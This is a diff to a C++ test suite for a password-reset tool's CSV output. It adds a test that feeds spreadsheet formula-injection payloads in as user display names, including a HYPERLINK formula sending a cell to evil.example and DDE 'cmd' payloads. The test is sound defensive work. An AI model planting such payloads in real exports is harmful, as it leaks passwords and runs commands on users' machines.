@@ -15,6 +15,7 @@
 #include "openapi/iam/client.hpp"
 #include "support/clock.hpp"
 #include "support/console.hpp"
+#include "support/csv.hpp"
 #include "testing/accounts_testing.hpp"
 #include "testing/directory_sandbox.hpp"
 #include "testing/iam_stand_in.hpp"
@@ -79,26 +80,13 @@ class ResetPassword : public ::testing::Test {
   // The CSV's rows as column → value.
   std::vector<std::map<std::string, std::string>> rows() {
     std::string text = ferroxtest::slurp(work / "tmp/reset-password-output.csv");
-    std::vector<std::vector<std::string>> lines;
-    std::stringstream in(text);
-    for (std::string line; std::getline(in, line);) {
-      std::vector<std::string> cells(1);
-      bool quoted = false;
-      for (char c : line) {
-        if (c == '"')
-          quoted = !quoted;
-        else if (c == ',' && !quoted)
-          cells.emplace_back();
-        else
-          cells.back() += c;
-      }
-      lines.push_back(cells);
-    }
+    auto table = parseCsv(text, "reset-password-output.csv");
+    EXPECT_TRUE(table) << table.error().message;
+    if (!table) return {};
     std::vector<std::map<std::string, std::string>> out;
-    for (size_t i = 1; i < lines.size(); ++i) {
+    for (const auto& line : table->rows) {
       std::map<std::string, std::string> row;
-      for (size_t c = 0; c < lines[0].size() && c < lines[i].size(); ++c)
-        row[lines[0][c]] = lines[i][c];
+      for (size_t c = 0; c < table->header.size(); ++c) row[table->header[c]] = line.cells[c];
       out.push_back(row);
     }
     return out;
@@ -145,6 +133,25 @@ TEST_F(ResetPassword, NewPasswordsAreRecordedOwnerOnlySetAndMailedToTheOwner) {
   EXPECT_NE(body.find(ldap), std::string::npos);
   EXPECT_EQ(console.output().find(ad), std::string::npos) << "no password on the console";
   EXPECT_EQ(console.output(), "Processing user: abc-jdoe\n");
+}
+
+TEST_F(ResetPassword, NamesFromTheAnswerCannotRunAFormulaInThePasswordFile) {
+  const std::string hostile[] = {"=HYPERLINK(\"http://evil.example/?\"&G2,\"open\")",
+                                 "+1+cmd|' /C calc'!A0", "@SUM(1+1)*cmd|' /C calc'!A0"};
+  for (const auto& name : hostile) {
+    iam.on("GET /usermgr/user/abc-jdoe/service/Mailbox",
+           {{200, json({{"mail", "jane.doe@abc.morna.example"}, {"displayName", name}}).dump()}});
+    ASSERT_TRUE(ResetPasswords(*users, {"abc-jdoe"}, opts(false), console)) << console.output();
+    auto r = rows();
+    ASSERT_EQ(r.size(), 1u);
+    bool seen = false;
+    for (const auto& [column, cell] : r[0]) {
+      EXPECT_TRUE(cell.empty() || std::string_view("=+-@\t\r").find(cell[0]) == std::string::npos)
+          << column << ": " << cell;
+      seen = seen || cell == "'" + name;
+    }
+    EXPECT_TRUE(seen) << "the name is kept behind its mark: " << name;
+  }
 }
 
 TEST_F(ResetPassword, NothingIsWrittenOrChangedWhenALookupFailsOrANameHasNoOwner) {
